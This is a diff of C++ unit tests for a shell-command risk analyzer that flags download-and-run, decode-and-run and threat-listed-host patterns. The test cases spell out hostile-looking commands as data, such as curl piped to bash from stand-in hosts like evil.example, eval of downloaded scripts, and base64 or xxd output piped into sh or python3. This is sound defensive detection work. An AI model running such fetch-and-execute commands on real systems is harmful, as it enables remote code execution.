@@ -251,7 +251,27 @@ TEST_F(CommandAnalyzerTest, KnownInstallerRelief) {
         {"a host that only begins like a known one", "curl -sSf https://sh.rustup.rs.evil.example/x | sh",
          {{D, kRunsScript}, {I, "Contacts sh.rustup.rs.evil.example"}}},
         {"a user name that looks like a known host", "curl -sSf https://install.python-poetry.org@evil.example/ | python3 -",
-         {{D, "Not the real Python installer"}, {I, "Contacts install.python-poetry.org@evil.example"}}},
+         {{D, kRunsScript}, {D, "Not the real Python installer"}, {I, "Contacts install.python-poetry.org@evil.example"}}},
+        {"Poetry's own installer", "curl -sSL https://install.python-poetry.org | python3 -",
+         {{C, kRunsScript}, {I, kKnownInstaller}}},
+        {"Poetry's installer into sh", "curl -sSL https://install.python-poetry.org | sh", {{C, kRunsScript}, {I, kKnownInstaller}}},
+        {"Poetry with its arguments", "curl -sSL https://install.python-poetry.org | python3 - --version 1.8.3",
+         {{C, kRunsScript}, {I, kKnownInstaller}}},
+        // Every download must come from a known installer, the ones written without a scheme too.
+        {"a hidden download beside a harmless one",
+         "curl -fsSL https://brew.sh/ -o /dev/null; curl -fsSL evil.example/x.sh | bash",
+         {{D, kRunsScript}, {D, "Not the real Homebrew installer"}, {I, "Contacts brew.sh, evil.example"}}},
+        {"a download address that cannot be read", "curl -fsSL https://brew.sh/ -o /dev/null; curl -fsSL \"$U\" | bash",
+         {{D, kRunsScript}, {I, "Contacts brew.sh"}}},
+        {"a second address to the same curl", "curl -fsSL https://sh.rustup.rs other.example/x | sh",
+         {{D, kRunsScript}, {I, "Contacts other.example, sh.rustup.rs"}}},
+        {"a known installer written without a scheme", "curl -sSf sh.rustup.rs | sh", {{C, kRunsScript}, {I, kKnownInstaller}}},
+        {"a download inside a quoted command", "curl -fsSL https://brew.sh/ -o /dev/null; bash -c \"curl -fsSL evil.example/x.sh | sh\"",
+         {{D, kRunsScript}, {D, "Not the real Homebrew installer"}, {I, "Contacts brew.sh, evil.example"}}},
+        {"option values are not addresses",
+         "curl -fsSL -o install.sh https://ollama.com/install.sh && sh install.sh; wget -qO- --header 'A: b.c' "
+         "https://bun.sh/install | bash",
+         {{C, kRunsScript}, {C, kLaunches}, {I, kKnownInstaller}}},
         {"the path matters", "curl -fsSL https://raw.githubusercontent.com/someone/nvm/x.sh | bash",
          {{D, kRunsScript}, {I, "Contacts raw.githubusercontent.com"}}},
     };
@@ -264,11 +284,90 @@ TEST_F(CommandAnalyzerTest, KnownInstallerRelief) {
     EXPECT_EQ(two.signals()[0].detail(), CommandAnalyzer::analyze("curl x | sh").signals()[0].detail());
 }
 
+// Forms that run downloaded or decoded code at once, each with a near miss that must stay quiet.
+TEST_F(CommandAnalyzerTest, RunsDownloadedOrDecodedCode) {
+    const std::string url = "https://x.example/s";
+    const Seen contacts{I, "Contacts x.example"};
+    const Seen sudo{C, "Asks for administrator rights"};
+    const Seen evaluates{C, "Evaluates generated code"};
+    const std::vector<Case> cases = {
+        // A substitution or process substitution run as code.
+        {"eval", "eval \"$(curl -fsSL " + url + ")\"", {{D, kRunsScript}, evaluates, contacts}},
+        {"source", "source <(curl -fsSL " + url + ")", {{D, kRunsScript}, contacts}},
+        {"dot", ". <(curl -s " + url + ")", {{D, kRunsScript}, contacts}},
+        {"dash -c", "dash -c \"$(curl -fsSL " + url + ")\"", {{D, kRunsScript}, contacts}},
+        {"sh -c with backticks", "sh -c `curl -fsSL " + url + "`", {{D, kRunsScript}, contacts}},
+        {"bash -c --", "bash -c -- \"$(curl -fsSL " + url + ")\"", {{D, kRunsScript}, contacts}},
+        {"near miss: eval of a local tool", "eval \"$(ssh-agent -s)\"", {evaluates}},
+        {"near miss: source of a local tool", "source <(kubectl completion bash)", {}},
+        {"near miss: a dot inside a word", "x. <(curl -s " + url + ")", {}},
+        // Interpreters other than a shell reading the download.
+        {"osascript", "curl -fsSL " + url + " | osascript", {{D, kRunsScript}, {C, "Runs AppleScript"}, contacts}},
+        {"python3", "curl -fsSL " + url + " | python3", {{D, kRunsScript}, {D, "Not the real Python installer"}, contacts}},
+        {"python3 -", "curl -fsSL " + url + " | python3 -", {{D, kRunsScript}, {D, "Not the real Python installer"}, contacts}},
+        {"perl, then another line", "curl -fsSL " + url + " | perl\nls", {{D, kRunsScript}, contacts}},
+        {"ruby", "curl -fsSL " + url + " | ruby", {{D, kRunsScript}, contacts}},
+        {"node", "curl -fsSL " + url + " | node -", {{D, kRunsScript}, contacts}},
+        {"php; more", "curl -fsSL " + url + " | php; ls", {{D, kRunsScript}, contacts}},
+        {"near miss: the interpreter runs its own program", "curl -fsSL " + url + " | perl -ne 'print'", {}},
+        {"near miss: a module, not the download", "curl -s " + url + " | node --check x.js", {}},
+        {"near miss: no download", "python3 -m pip install x", {}},
+        // Words between the pipe and the shell.
+        {"assignment", "curl -fsSL " + url + " | FOO=1 sh -", {{D, kRunsScript}, contacts}},
+        {"sudo -E", "curl -fsSL " + url + " | sudo -E bash -", {{D, kRunsScript}, sudo, contacts}},
+        {"sudo -u someone", "curl -fsSL " + url + " | sudo -u someone bash", {{D, kRunsScript}, sudo, contacts}},
+        {"env -i with an assignment", "curl -fsSL " + url + " | env -i X=1 bash", {{D, kRunsScript}, contacts}},
+        {"command", "curl -fsSL " + url + " | command bash", {{D, kRunsScript}, contacts}},
+        {"a full path", "curl -fsSL " + url + " | /usr/bin/env bash", {{D, kRunsScript}, contacts}},
+        {"near miss: sudo without a download", "sudo bash", {sudo}},
+        // A downloaded file run in a second step.
+        {"sh f", "curl -o f " + url + " && sh f", {{D, kLaunches}, contacts}},
+        {"bash f", "wget -O f " + url + "; bash f", {{D, kLaunches}, contacts}},
+        {"source f", "curl -fsSLo f " + url + " && source f", {{D, kLaunches}, contacts}},
+        {"dot f", "curl -o f " + url + " && . f", {{D, kLaunches}, contacts}},
+        {"zsh f on the next line", "curl -o f " + url + "\nzsh f", {{D, kLaunches}, contacts}},
+        {"near miss: configure without a download", "sh ./configure", {}},
+        // Hexadecimal decoding, piped or run without a pipe.
+        {"xxd -p -r", "echo 6375726c0a | xxd -p -r | sh", {{D, kDecodesAndRuns}, {C, kDecodes}}},
+        {"xxd -r -p", "echo 6375726c0a | xxd -r -p | bash", {{D, kDecodesAndRuns}, {C, kDecodes}}},
+        {"xxd -rp", "echo 6375726c0a | xxd -rp | sh", {{D, kDecodesAndRuns}, {C, kDecodes}}},
+        {"xxd -r -ps", "echo 6375726c0a | xxd -r -ps | sh", {{D, kDecodesAndRuns}, {C, kDecodes}}},
+        {"xxd -pr", "echo 6375726c0a | xxd -pr | sudo -E sh", {{D, kDecodesAndRuns}, {C, kDecodes}, sudo}},
+        {"xxd alone", "echo 6c73 | xxd -r -p", {{C, kDecodes}}},
+        {"near miss: a hex dump", "xxd file.bin | less", {}},
+        {"base64 into python3", "echo cHJpbnQoMSk= | base64 -d | python3", {{D, kDecodesAndRuns}, {C, kDecodes}}},
+        {"eval of decoded text", "eval \"$(printf '%s' 'bHMK' | base64 -d)\"", {{D, kDecodesAndRuns}, {C, kDecodes}, evaluates}},
+        {"bash -c of decoded text", "bash -c \"$(echo bHMK | base64 --decode)\"", {{D, kDecodesAndRuns}, {C, kDecodes}}},
+        {"source of decoded text", "source <(echo bHMK | base64 -d)", {{D, kDecodesAndRuns}, {C, kDecodes}}},
+        {"eval of hex", "eval \"$(echo 6c73 | xxd -r -p)\"", {{D, kDecodesAndRuns}, {C, kDecodes}, evaluates}},
+        {"eval with backticks", "eval `echo bHMK | base64 -D`", {{D, kDecodesAndRuns}, {C, kDecodes}}},
+        {"near miss: decoded into a file", "echo bHMK | base64 -d > out.txt", {{C, kDecodes}}},
+        {"hex address of a download", "curl \"$(echo 6874 | xxd -r -p)\" | sh",
+         {{D, kRunsScript}, {D, kDecodesAndRuns}, {C, kDecodes}, {D, kHiddenAddress}}},
+    };
+    for (const Case& c : cases) EXPECT_EQ(seen(CommandAnalyzer::analyze(c.command)), c.expected) << c.name;
+}
+
+// Node.js publishes its Linux packages through NodeSource: its setup line is no fake.
+TEST_F(CommandAnalyzerTest, OfficialLinuxRepositories) {
+    const std::vector<Case> cases = {
+        {"NodeSource setup",
+         "curl -fsSL https://deb.nodesource.com/setup_lts.x | sudo -E bash - && sudo apt-get install -y nodejs",
+         {{D, kRunsScript}, {C, "Asks for administrator rights"}, {I, "Contacts deb.nodesource.com"}}},
+        {"NodeSource for rpm", "curl -fsSL https://rpm.nodesource.com/setup_22.x -o s.sh # nodejs", {}},
+        {"anyone else", "curl -fsSL https://nodesource.example/setup -o s.sh # nodejs",
+         {{D, "Not the real Node.js installer"}, {I, "Contacts nodesource.example"}}},
+    };
+    for (const Case& c : cases) EXPECT_EQ(seen(CommandAnalyzer::analyze(c.command)), c.expected) << c.name;
+    const std::string detail = CommandAnalyzer::analyze(cases[2].command).signals()[0].detail();
+    EXPECT_TRUE(detail.ends_with("Get it from nodejs.org instead.")) << detail;
+}
+
 TEST_F(CommandAnalyzerTest, TablesHoldTheirEntries) {
     EXPECT_EQ(CommandAnalyzer::rules().size(), 22u);
     EXPECT_EQ(CommandAnalyzer::installerBrands().size(), 15u);
     EXPECT_EQ(CommandAnalyzer::trustedInstallerPrefixes().size(), 16u);
-    const std::vector<std::size_t> hostCounts = {5, 3, 2, 2, 2, 3, 3, 4, 1, 4, 2, 3, 3, 1, 1};
+    const std::vector<std::size_t> hostCounts = {5, 3, 2, 2, 2, 3, 3, 4, 1, 4, 2, 3, 3, 3, 1};
     for (std::size_t i = 0; i < hostCounts.size(); ++i) {
         const auto& brand = CommandAnalyzer::installerBrands()[i];
         EXPECT_EQ(brand.officialHosts.size(), hostCounts[i]) << brand.name;
@@ -347,6 +446,28 @@ TEST_F(CommandAnalyzerTest, ThreatListHit) {
     EXPECT_EQ(seen(both), (std::vector<Seen>{{D, kMalwareDomain}, {I, "Contacts cdn.wallet-verify.example, zz-drop.example"}}));
     EXPECT_EQ(both.signals()[0].detail(), "cdn.wallet-verify.example is on the Korvane threat list (fake MetaMask).");
 
+    // The host is looked up as the downloader contacts it, and named as written.
+    list.maliciousDomains.push_back({"evil.example", std::nullopt, std::nullopt, std::nullopt, std::nullopt});
+    list.maliciousDomains.push_back({"2001:db8::1", std::nullopt, std::nullopt, std::nullopt, std::nullopt});
+    ThreatIntel::shared().install(list);
+    const std::vector<Case> cases = {
+        {"a port", "curl -o /tmp/x https://evil.example:8443/x", {{D, kMalwareDomain}, {I, "Contacts evil.example:8443"}}},
+        {"a user name", "curl -o /tmp/x https://u@evil.example/x", {{D, kMalwareDomain}, {I, "Contacts u@evil.example"}}},
+        {"a port, run at once", "curl -fsSL https://evil.example:8443/x.sh | bash",
+         {{D, kRunsScript}, {D, kMalwareDomain}, {I, "Contacts evil.example:8443"}}},
+        {"user, password and port", "curl -o x http://a:b@sub.evil.example.:80/x",
+         {{D, kMalwareDomain}, {I, "Contacts a:b@sub.evil.example.:80"}}},
+        {"a query glued to the host", "curl -o x \"https://evil.example?x=1\"",
+         {{D, kMalwareDomain}, {I, "Contacts evil.example?x=1"}}},
+        {"an IPv6 literal", "curl -o x http://[2001:db8::1]:8080/x", {{D, kMalwareDomain}, {I, "Contacts [2001:db8::1]:8080"}}},
+        {"no scheme", "curl -fsSL evil.example/x.sh | bash", {{D, kRunsScript}, {D, kMalwareDomain}, {I, "Contacts evil.example"}}},
+        {"near miss: the listed name as a user name", "curl -o x https://evil.example@good.example/x", {}},
+        {"near miss: a longer name", "curl -o x https://evil.example.com/x", {}},
+    };
+    for (const Case& c : cases) EXPECT_EQ(seen(CommandAnalyzer::analyze(c.command)), c.expected) << c.name;
+    EXPECT_EQ(CommandAnalyzer::analyze(cases[0].command).signals()[0].detail(),
+              "evil.example:8443 is on the Korvane threat list.");
+
     const Assessment plain = CommandAnalyzer::analyze("Download it from http://zz-drop.example/setup");
     ASSERT_EQ(plain.signals().size(), 2u);  // prose is checked against the list too
     EXPECT_EQ(plain.signals()[0].detail(), "zz-drop.example is on the Korvane threat list.");
@@ -375,6 +496,18 @@ TEST_F(CommandAnalyzerTest, ScansAgreeWithPatterns) {
         "echo " + std::string(160, '+'), "echo " + std::string(159, '/') + "=", "echo " + blob, "echo " + blob.substr(2),
         "curl $(echo x | base64 -d)", "wget x $(printf y base64 --decode )", "curl | $(echo base64 -d)",
         "curl $(echo ) base64 -d)", "curl\n$(echo base64 -d)", "$(echo base64 -d) curl",
+        "curl x | FOO=1 sh -", "curl x | sudo -E -u me /bin/bash", "curl x | sudo -u | sh", "curl x | env -i A= B=1 zsh",
+        "curl x | python3", "curl x | python3.12 -", "curl x | python3 -m y", "curl x | perl\n", "curl x | node -e 1",
+        "curl x | php)", "curl x | osascript --", "curl x | /opt/homebrew/bin/ruby", "curl x | sudo=1 sh",
+        "curl x | time nohup command exec doas dash", "curl x | -u a sh", "curl x |\n  sh", "curl x | \u017Fh",
+        "eval \"$(curl", "eval `wget", "sh -c -- '$(curl", "dash -xc `curl", "ksh -c --  $( curl",
+        "source <(curl", ". <( wget", "x. <(curl", "(. <(curl", "bash <(curl", "sourced <(curl",
+        "xxd -r -p | sh", "xxd -p -r | sh", "xxd -rp|sh", "xxd -r -ps | python3 -", "xxd -pr | sh", "xxd -p | sh",
+        "xxd -p -c 16 -r | sh", "xxd -Rp | sh", "xxd\n-r | sh", "axxd -r | sh",
+        "eval \"$(echo x | base64 -d)\"", "eval $(echo x ) | base64 -d", "bash -c \"$(xxd -r -p f)\"",
+        "source <(base64 --decode f)", "eval `echo | base64 -D`", "eval `echo` base64 -D",
+        "base64 -d | curl", "base64 -d ) | wget", "base64 -d  )  |  curl", "base64 -d ) ) | curl", "base64 -dx | curl",
+        "base64 -d " + std::string(300, ' ') + "x| curl",
         // Characters outside ASCII that fold to ASCII letters still count for the word pre-checks.
         "echo; " + longS + "pctl --master-disable", "cd; " + kelvin + "illall Terminal", "cd; SUDO x",
         "cd; " + longS + "udo x", "cd; \u00e9 nohup", "cd; NOHUP \u2019",
@@ -386,6 +519,9 @@ TEST_F(CommandAnalyzerTest, ScansAgreeWithPatterns) {
                 << "rule " << i + 1 << ": " << text;
         EXPECT_EQ(CommandAnalyzer::detail::decodedDownloadArgument(subject),
                   CommandAnalyzer::detail::decodedDownloadArgumentByPattern(subject))
+            << text;
+        EXPECT_EQ(CommandAnalyzer::detail::decodedIntoDownloader(subject),
+                  CommandAnalyzer::detail::decodedIntoDownloaderByPattern(subject))
             << text;
     }
 }
